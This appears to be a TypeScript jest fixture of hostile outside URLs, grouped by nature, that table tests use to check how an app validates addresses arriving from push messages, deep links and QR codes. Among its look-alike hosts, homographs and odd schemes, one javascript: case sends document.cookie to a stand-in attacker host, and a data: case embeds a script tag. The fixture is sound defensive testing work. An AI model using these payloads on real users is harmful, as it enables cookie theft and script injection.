/**
 * Addresses as a hostile sender would hand them to the app, shared by the tables of every
 * source of outside addresses (push messages, the stored push address, page loads, the modal,
 * page messages, deep links, QR codes). Each case names its class and what it really is, so a
 * table states per nature what its source does with it.
 *
 * The tables run with https event hosts (`TABLE_EVENT_HOSTS`, see `mockTableEventHosts`): the
 * jest defaults are loopback hosts, on which plain http is allowed, and the non-https cases
 * would not test anything there. Every text case carries the quick-link marker and no "q/", so
 * the deep-link and QR tables can wrap it unchanged.
 */

export const TABLE_EVENT_HOSTS = [
  'events.example.org',
  'shows.example.net',
  'extra.example.com',
] as const;

/** `settings` with the table's event hosts, for `jest.mock('<path>/config/settings', …)`. */
export function mockTableEventHosts() {
  const actual = jest.requireActual('../src/config/settings');
  return { settings: { ...actual.settings, eventHosts: [...TABLE_EVENT_HOSTS] } };
}

const HOST = TABLE_EVENT_HOSTS[0];
const PAGE = '/event/42/vuradodave/7';
const LONG = 'a'.repeat(100_000);

/**
 * - `event`: an https page on an event host;
 * - `foreign`: an https page on another host;
 * - `insecureEvent`, `insecureForeign`: plain http on an event host or another host;
 * - `credentials`: https with a user name (the host may look like an event host);
 * - `scheme`: another scheme (script, data, file, intent, content, the app's own);
 * - `relative`, `malformed`: no absolute address;
 * - `unreadable`: a text that readers take differently before its path (a backslash, a control
 *   character, a space), whatever its host looks like;
 * - `hostReading`: a host that readers decode differently (another script, percent escapes, an
 *   international domain, a host ending in a number that is no IPv4 address): refused where a
 *   host is compared with the event hosts, handed on where none is;
 * - `notText`: a value that is not a text.
 */
export type Nature =
  | 'event'
  | 'foreign'
  | 'insecureEvent'
  | 'insecureForeign'
  | 'credentials'
  | 'scheme'
  | 'relative'
  | 'malformed'
  | 'unreadable'
  | 'hostReading'
  | 'notText';

export interface OutsideAddressCase {
  /** The class of hostile input, and the case within it. */
  name: string;
  value: unknown;
  nature: Nature;
  /**
   * What an accepted address is handed on as: its WHATWG serialization, written out where it
   * differs from the text that came in.
   */
  serialized?: string;
}

/**
 * What `item` is handed on as, when a source accepts it. A `hostReading` case goes on as the
 * serialization of the reader in use: Node's encodes an international host, the phones' keeps it.
 */
export const handedOn = (item: OutsideAddressCase): unknown =>
  item.serialized ??
  (item.nature === 'hostReading' ? new URL(item.value as string).href : item.value);

const EVENT_PAGE = `https://${HOST}${PAGE}`;
/** The same page, written out: what a reader of the cases checks serializations against. */
const EVENT_PAGE_TEXT = 'https://events.example.org/event/42/vuradodave/7';

export const OUTSIDE_ADDRESSES: readonly OutsideAddressCase[] = [
  { name: 'event page', value: EVENT_PAGE, nature: 'event' },
  { name: 'event page on a subdomain', value: `https://app.${HOST}${PAGE}`, nature: 'event' },
  { name: 'foreign host', value: `https://foreign.example${PAGE}`, nature: 'foreign' },
  {
    name: 'look-alike: event host as a prefix',
    value: `https://${HOST}.evil.example${PAGE}`,
    nature: 'foreign',
  },
  {
    name: 'look-alike: event host as a suffix',
    value: `https://not${HOST}${PAGE}`,
    nature: 'foreign',
  },
  {
    name: 'look-alike: event host in the query',
    value: `https://foreign.example${PAGE}?next=https://${HOST}/`,
    nature: 'foreign',
  },
  {
    name: 'look-alike: event host as user info',
    value: `https://${HOST}@foreign.example${PAGE}`,
    nature: 'credentials',
  },
  {
    name: 'look-alike: user and password on the event host',
    value: `https://user:pw@${HOST}${PAGE}`,
    nature: 'credentials',
  },
  { name: 'look-alike: trailing dot', value: `https://${HOST}.${PAGE}`, nature: 'event' },
  {
    name: 'look-alike: upper case',
    value: `HTTPS://${HOST.toUpperCase()}${PAGE}`,
    nature: 'event',
    serialized: EVENT_PAGE_TEXT,
  },
  {
    name: 'serialized: a backslash in the path',
    value: `https://${HOST}/event\\42/vuradodave/7`,
    nature: 'event',
    serialized: EVENT_PAGE_TEXT,
  },
  {
    name: 'serialized: a space and a default port',
    value: `https://${HOST}:443${PAGE}?q=a b`,
    nature: 'event',
    serialized: `${EVENT_PAGE_TEXT}?q=a%20b`,
  },
  {
    name: 'serialized: a foreign host in upper case',
    value: `https://FOREIGN.example${PAGE}`,
    nature: 'foreign',
    serialized: `https://foreign.example${PAGE}`,
  },
  {
    name: 'unreadable: a backslash before the user info',
    value: `https://${HOST}\\@foreign.example${PAGE}`,
    nature: 'unreadable',
  },
  {
    name: 'unreadable: backslashes for slashes',
    value: `https:\\\\${HOST}${PAGE}`,
    nature: 'unreadable',
  },
  {
    name: 'unreadable: a tab in the host',
    value: `https://events\t.example.org${PAGE}`,
    nature: 'unreadable',
  },
  {
    name: 'unreadable: a line break in the scheme',
    value: `ht\ntps://${HOST}${PAGE}`,
    nature: 'unreadable',
  },
  {
    name: 'unreadable: a NUL before the path',
    value: `https://${HOST}\u0000${PAGE}`,
    nature: 'unreadable',
  },
  {
    name: 'unreadable: DEL in the host',
    value: `https://events\u007f.example.org${PAGE}`,
    nature: 'unreadable',
  },
  { name: 'unreadable: a leading space', value: ` ${EVENT_PAGE_TEXT}`, nature: 'unreadable' },
  {
    name: 'unreadable: a space in the host',
    value: `https://events .example.org${PAGE}`,
    nature: 'unreadable',
  },
  {
    name: 'unreadable: a space in the scheme',
    value: `ht tps://${HOST}${PAGE}`,
    nature: 'unreadable',
  },
  {
    name: 'host reading: a Cyrillic look-alike of the event host',
    value: `https://\u0435vents.example.org${PAGE}`,
    nature: 'hostReading',
  },
  {
    name: 'host reading: a full-width look-alike of the event host',
    value: `https://\uff45vents.example.org${PAGE}`,
    nature: 'hostReading',
  },
  {
    name: 'host reading: an accented host',
    value: `https://\u00e9vents.example.org${PAGE}`,
    nature: 'hostReading',
  },
  {
    name: 'host reading: a look-alike of the event host as an international domain',
    value: `https://xn--vents-9ra.example.org${PAGE}`,
    nature: 'hostReading',
  },
  {
    name: 'host reading: a host ending in a number that is no IPv4 address',
    value: `https://${HOST}.09${PAGE}`,
    nature: 'hostReading',
  },
  {
    name: 'host reading: a percent-escaped event host',
    value: `https://%65vents.example.org${PAGE}`,
    nature: 'hostReading',
  },
  {
    name: 'host reading: a percent-escaped full-width letter',
    value: `https://%EF%BD%85vents.example.org${PAGE}`,
    nature: 'hostReading',
  },
  {
    name: 'non-https: http on the event host',
    value: `http://${HOST}${PAGE}`,
    nature: 'insecureEvent',
  },
  {
    name: 'non-https: http elsewhere',
    value: `http://foreign.example${PAGE}`,
    nature: 'insecureForeign',
  },
  {
    name: 'scheme: javascript',
    value: `javascript:fetch('//evil.example/?'+document.cookie)//${HOST}${PAGE}`,
    nature: 'scheme',
  },
  {
    name: 'scheme: data',
    value: `data:text/html,<script>alert(localStorage.URL)</script>${PAGE}`,
    nature: 'scheme',
  },
  { name: 'scheme: file', value: `file:///data/data/vantrel${PAGE}`, nature: 'scheme' },
  {
    name: 'scheme: intent',
    value: `intent://${HOST}${PAGE}#Intent;scheme=https;end`,
    nature: 'scheme',
  },
  { name: 'scheme: content', value: `content://media.provider${PAGE}`, nature: 'scheme' },
  { name: "scheme: the app's own", value: `vantrel://${HOST}${PAGE}`, nature: 'scheme' },
  { name: 'scheme: ftp on the event host', value: `ftp://${HOST}${PAGE}`, nature: 'scheme' },
  { name: 'relative: a path', value: PAGE, nature: 'relative' },
  { name: 'relative: no scheme', value: `//${HOST}${PAGE}`, nature: 'relative' },
  { name: 'relative: a bare host', value: `${HOST}${PAGE}`, nature: 'relative' },
  { name: 'malformed: no host', value: `https://:443${PAGE}`, nature: 'malformed' },
  {
    name: 'malformed: port out of range',
    value: `https://${HOST}:99999${PAGE}`,
    nature: 'malformed',
  },
  { name: 'not a text: a number', value: 42, nature: 'notText' },
  { name: 'not a text: a record', value: { href: EVENT_PAGE }, nature: 'notText' },
  { name: 'not a text: a list', value: [EVENT_PAGE], nature: 'notText' },
  { name: 'not a text: true', value: true, nature: 'notText' },
  { name: 'very long: event page', value: `${EVENT_PAGE}?x=${LONG}`, nature: 'event' },
  {
    name: 'very long: foreign page',
    value: `https://foreign.example${PAGE}?x=${LONG}&h=${HOST}`,
    nature: 'foreign',
  },
  { name: 'very long: javascript', value: `javascript:${LONG}//${HOST}${PAGE}`, nature: 'scheme' },
];

/** The cases of the table as `[name, case]` rows, with `expect` looked up from `outcomes`. */
export function tableOf<Outcome>(
  outcomes: Record<Nature, Outcome>,
  cases: readonly OutsideAddressCase[] = OUTSIDE_ADDRESSES,
): [string, OutsideAddressCase & { expected: Outcome }][] {
  return cases.map((item) => [item.name, { ...item, expected: outcomes[item.nature] }]);
}
